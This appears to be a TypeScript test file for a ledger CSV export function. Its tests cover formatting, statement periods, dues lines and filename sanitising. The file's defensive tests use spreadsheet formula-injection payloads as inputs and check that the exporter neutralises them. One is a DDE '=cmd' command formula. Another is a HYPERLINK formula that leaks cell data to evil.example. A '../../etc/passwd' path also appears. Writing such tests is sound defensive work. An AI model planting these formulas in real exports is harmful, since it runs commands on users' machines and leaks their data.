import * as fc from 'fast-check';
import { readFileSync } from 'fs';
import Papa from 'papaparse';
import { join } from 'path';

import { HOSTILE_ROWS } from '../testing/documents/statements';
import { buildLedgerCSV, ledgerCsvFileName } from './csv';
import type { StatementRow } from './statementTypes';

const NOW = new Date(2025, 0, 9, 10, 30);

function parse(csv: string): string[][] {
  // The delimiter is pinned: left to guess, the parser takes cells like "||" for the separator.
  const result = Papa.parse<string[]>(csv.replace(/^\uFEFF/, ''), { newline: '\n', delimiter: ',' });
  return result.data;
}

/** The table part: everything after the blank line under the head lines. */
function tableOf(csv: string): string[][] {
  const [, table = ''] = csv.split('\n\n');
  return parse(table).filter((line) => !(line.length === 1 && line[0] === ''));
}

describe('buildLedgerCSV', () => {
  it('matches the golden file byte for byte', () => {
    const rows: StatementRow[] = [
      { date: '01 Jan 2025', description: 'Opening Balance', type: 'Debit', amount: 0, balance: 10000 },
      {
        date: '03 Jan 2025',
        description: 'Invoice INV-001, "urgent"',
        type: 'Debit (+)',
        amount: 1500,
        balance: 11500,
      },
      {
        date: '05 Jan 2025',
        description: 'Payment\nUPI ref 123',
        type: 'Credit (-)',
        amount: -20.5,
        balance: 11479.5,
      },
      { date: '09 Jan 2025', description: 'Adjustment', type: 'Credit', amount: '1,021' },
    ];
    const csv = buildLedgerCSV(
      'Ledger Statement',
      'Sharma Traders',
      rows,
      false,
      {
        businessName: 'Sharma Traders Pvt Ltd',
        prmId: 9876543210,
        phone: '98765 43210',
        fromDate: '01 Jan 2025',
        toDate: '09 Jan 2025',
        outstandingDues: 12500.5,
      },
      NOW,
    );
    const golden = readFileSync(join(__dirname, '..', 'testing', 'documents', 'statement-golden.csv'));
    expect(Buffer.from(csv, 'utf8').equals(golden)).toBe(true);
    expect([...golden.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  });

  it('drops the balance column with hideBalance but keeps the dues line', () => {
    const csv = buildLedgerCSV(
      'T',
      'P',
      [{ date: 'd', description: 'x', type: 'Debit', amount: 5, balance: 9 }],
      true,
      { outstandingDues: -250 },
      NOW,
    );
    expect(csv).toContain('"Advance Balance: INR 250.00 (Advance)"\n');
    expect(csv).toContain('"Date","Description","Type","Amount (INR)"\n"d","x","Debit",5.00\n');
    expect(csv).not.toContain('Balance (INR)');
  });

  it.each([
    ['both dates, different', '01 Jan 2025', '09 Jan 2025', '01 Jan 2025 to 09 Jan 2025'],
    ['equal dates are written once', '05 Jan 2025', '05 Jan 2025', '05 Jan 2025'],
    ['only the end gives "Beginning"', '', '09 Jan 2025', 'Beginning to 09 Jan 2025'],
    ['only the start ends today', '01 Jan 2025', undefined, '01 Jan 2025 to 9/1/2025'],
    ['"All Time" stays "All Time"', 'All Time', '09 Jan 2025', 'All Time'],
  ])('period: %s', (_name, fromDate, toDate, expected) => {
    const csv = buildLedgerCSV('T', 'P', [], false, { fromDate, toDate }, NOW);
    expect(csv).toContain(`"Statement Period: ${expected}"\n`);
  });

  it('writes no period line without dates and no dues line without dues', () => {
    const csv = buildLedgerCSV('T', '', [], false, {}, NOW);
    expect(csv).toBe(
      '\uFEFF"T"\n"Party / Account Name: "\n"Generated On: 9/1/2025"\n\n' +
        '"Date","Description","Type","Amount (INR)","Balance (INR)"\n',
    );
  });

  it.each([
    [0, '"Total Dues / Outstanding: INR 0.00"'],
    [1234.567, '"Total Dues / Outstanding: INR 1234.57"'],
    [-0.5, '"Advance Balance: INR 0.50 (Advance)"'],
    ['not a number', '"Total Dues / Outstanding: INR 0.00"'],
    ['-300', '"Advance Balance: INR 300.00 (Advance)"'],
  ])('dues %p', (outstandingDues, line) => {
    expect(buildLedgerCSV('T', 'P', [], false, { outstandingDues }, NOW)).toContain(`${line}\n`);
  });

  it('writes amounts plain, absent values empty and never a negative zero', () => {
    const csv = buildLedgerCSV(
      'T',
      'P',
      [
        { amount: 1500, balance: -20.5 },
        { amount: undefined, balance: null },
        { amount: -0.001, balance: 'abc' },
        { amount: 1234567.891, balance: '12,34,567.5' },
      ],
      false,
      {},
      NOW,
    );
    expect(csv.split('\n').slice(-5)).toEqual([
      '"","","",1500.00,-20.50',
      '"","","",0.00,',
      '"","","",0.00,',
      '"","","",1234567.89,1234567.50',
      '',
    ]);
  });

  it('neutralises formula-looking text cells and the title, but leaves numbers and fixed labels alone', () => {
    const csv = buildLedgerCSV(
      '=cmd|" /C calc"!A0',
      '@party',
      HOSTILE_ROWS,
      false,
      { businessName: '-x' },
      NOW,
    );
    const lines = parse(csv);
    expect(lines[0]).toEqual(['\'=cmd|" /C calc"!A0']);
    // The head lines begin with their own label, so the party and business texts cannot start a cell.
    expect(lines[1]).toEqual(['Party / Account Name: @party']);
    expect(lines[2]).toEqual(['Business Name: -x']);

    const table = tableOf(csv);
    expect(table).toHaveLength(HOSTILE_ROWS.length + 1);
    for (const cells of table.slice(1)) {
      expect(cells).toHaveLength(5);
      for (const text of cells.slice(0, 3)) expect(text).not.toMatch(/^[=+\-@\t\r]/);
      expect(cells[3]).toMatch(/^-?\d+\.\d\d$/);
      expect(cells[4]).toMatch(/^-?\d+\.\d\d$/);
    }
    expect(table[3]).toEqual([
      '02 Jan 2025',
      '\'=HYPERLINK("http://evil.example/?leak="&A1,"Click")',
      "'@SUM(A1:A9)",
      '25.00',
      '25.00',
    ]);
    expect(table[4]).toEqual(["'+91 98765", "'-2+3", "'\tDEBIT", '-10.00', '35.00']);
    expect(table[5][0]).toBe("'\r03 Jan 2025");
    // Markup and other scripts are plain text in a CSV and pass unchanged.
    expect(table[2][1]).toBe('<script>alert("x")</script>');
    expect(table[6][1]).toBe('राम किराना स्टोर — 東京 — 😀');
  });

  it('keeps any row text as exactly one field through a real CSV parser', () => {
    const cell = fc.oneof(
      fc.string(),
      fc.string({ unit: 'grapheme' }),
      fc.constantFrom('"', ',', '\n', '\r\n', '=1+1'),
    );
    fc.assert(
      fc.property(
        fc.array(
          fc.record({
            date: cell,
            description: cell,
            type: cell,
            amount: fc.double(),
            balance: fc.option(fc.double()),
          }),
          {
            minLength: 1,
            maxLength: 8,
          },
        ),
        fc.boolean(),
        (rows, hideBalance) => {
          const csv = buildLedgerCSV('T', 'P', rows, hideBalance, {}, NOW);
          expect(csv.endsWith('\n')).toBe(true);
          const table = tableOf(csv);
          expect(table).toHaveLength(rows.length + 1);
          rows.forEach((row, i) => {
            const cells = table[i + 1];
            expect(cells).toHaveLength(hideBalance ? 4 : 5);
            const texts = [row.date, row.description, row.type];
            texts.forEach((text, k) => {
              expect(cells[k]).toBe(/^[=+\-@\t\r]/.test(text) ? `'${text}` : text);
            });
          });
        },
      ),
      { numRuns: 200 },
    );
  });
});

describe('ledgerCsvFileName', () => {
  it.each([
    ['Sharma Traders', 'Sharma_Traders_Ledger.csv'],
    ['', 'Statement_Ledger.csv'],
    [null, 'Statement_Ledger.csv'],
    ['../../etc/passwd', '______etc_passwd_Ledger.csv'],
    ['राम', '____Ledger.csv'],
    ['A😀', 'A___Ledger.csv'],
    [42, '42_Ledger.csv'],
  ])('%p gives %p', (party, expected) => {
    expect(ledgerCsvFileName(party)).toBe(expected);
  });

  it('caps a very long party name', () => {
    const name = ledgerCsvFileName('x'.repeat(5000));
    expect(name).toBe(`${'x'.repeat(100)}_Ledger.csv`);
  });
});
